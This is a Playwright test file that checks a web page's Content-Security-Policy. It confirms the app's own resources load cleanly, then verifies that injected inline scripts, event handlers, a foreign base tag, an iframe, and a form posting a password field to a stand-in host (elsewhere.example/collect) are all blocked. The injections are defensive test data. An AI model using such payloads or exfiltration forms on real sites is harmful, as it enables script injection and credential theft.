/*
 * Checks both sides of the page's policy in a real browser: what the app itself loads must pass
 * without a report, and what a script adds to the page later must be refused. Violations are
 * recorded from before the app opens, so refusals during start-up count as well. One test injects
 * six forbidden things and compares the directives reported; the other submits a form to a foreign
 * origin and checks that the page stays put.
 */
import { expect, test } from './fixtures';
import { expectHome, savedDatabaseText } from './helpers';
import { recordViolations } from './isolation';

// The app page's Content-Security-Policy; the road under it, with the payment gateway on an
// origin of its own, is e2e/road.e2e.ts.
test('the app page runs only its own scripts, and its map, images and image cache still work', async ({
  page,
  standin,
  openApp,
}) => {
  const violations = await recordViolations(page, standin.url);
  await openApp({ prefs: { welcome: true } });
  await expectHome(page);
  // Leaflet's markers (icons from blob: addresses) and the promotions through the image cache,
  // whose index is SQLite in wasm, in a worker
  await expect(page.getByTestId('home-map').getByRole('button', { name: 'KLCC' })).toBeAttached();
  await expect
    .poll(() => savedDatabaseText(page, 'image_cache'), { timeout: 10_000 })
    .toContain('cache_object');
  // A blob: address alone proves little; a naturalWidth above 0 means the picture was really
  // decoded.
  await expect
    .poll(() =>
      page.evaluate(() =>
        Array.from(document.images).some((i) => i.src.startsWith('blob:') && i.naturalWidth > 0),
      ),
    )
    .toBe(true);
  await expect.poll(() => page.evaluate(() => document.fonts.check('16px Roboto'))).toBe(true);
  // Has to stand before the injections, which add reports of their own; here the list speaks for
  // the app alone.
  expect(await violations()).toEqual([]);

  const refused = await page.evaluate(async () => {
    const w = window as unknown as Record<string, unknown>;
    const script = document.createElement('script');
    script.textContent = 'window.__inline = true';
    document.head.append(script);
    const handler = document.createElement('img');
    handler.setAttribute('onerror', 'window.__handler = true');
    handler.src = 'data:,';
    document.body.append(handler);
    // a text run as code later, outside this evaluation (which the browser lets through)
    (setTimeout as (code: string, ms: number) => void)('window.__timer = true', 0);
    const plugin = document.createElement('object');
    plugin.data = '/favicon.ico';
    document.body.append(plugin);
    const base = document.createElement('base');
    base.href = 'https://elsewhere.example/';
    document.head.append(base);
    // plain http, not on loopback
    const frame = document.createElement('iframe');
    frame.src = 'http://gateway.example/';
    document.body.append(frame);
    // Gives the image's error event and the zero-delay timer time to fire. Read at once, their
    // flags would be undefined even if the code were allowed to run.
    await new Promise((r) => setTimeout(r, 200));
    return {
      inline: w.__inline,
      handler: w.__handler,
      timer: w.__timer,
      base: document.baseURI === location.href,
    };
  });
  expect(refused).toEqual({ inline: undefined, handler: undefined, timer: undefined, base: true });
  // Keeps the first word of each report, the directive, and drops repeats. Sorting both sides
  // makes the order of arrival irrelevant.
  expect([...new Set((await violations()).map((v) => v.split(' ')[0]))].sort()).toEqual(
    [
      'base-uri',
      'frame-src',
      'object-src',
      'script-src-attr',
      'script-src-elem',
      'script-src',
    ].sort(),
  );
});

test("a form of the app page can't send what it holds to another site", async ({
  page,
  standin,
  openApp,
}) => {
  const violations = await recordViolations(page, standin.url);
  await openApp({ prefs: { welcome: true } });
  await expectHome(page);
  const before = page.url();
  await page.evaluate(() => {
    const form = document.createElement('form');
    form.method = 'post';
    form.action = 'https://elsewhere.example/collect';
    form.innerHTML = '<input name="pw" value="secret">';
    document.body.append(form);
    form.submit();
  });
  // Waiting for the report first matters: an unchanged address could otherwise mean a submit still
  // under way.
  await expect.poll(violations).toContainEqual(expect.stringMatching(/^form-action /));
  expect(page.url()).toBe(before);
});
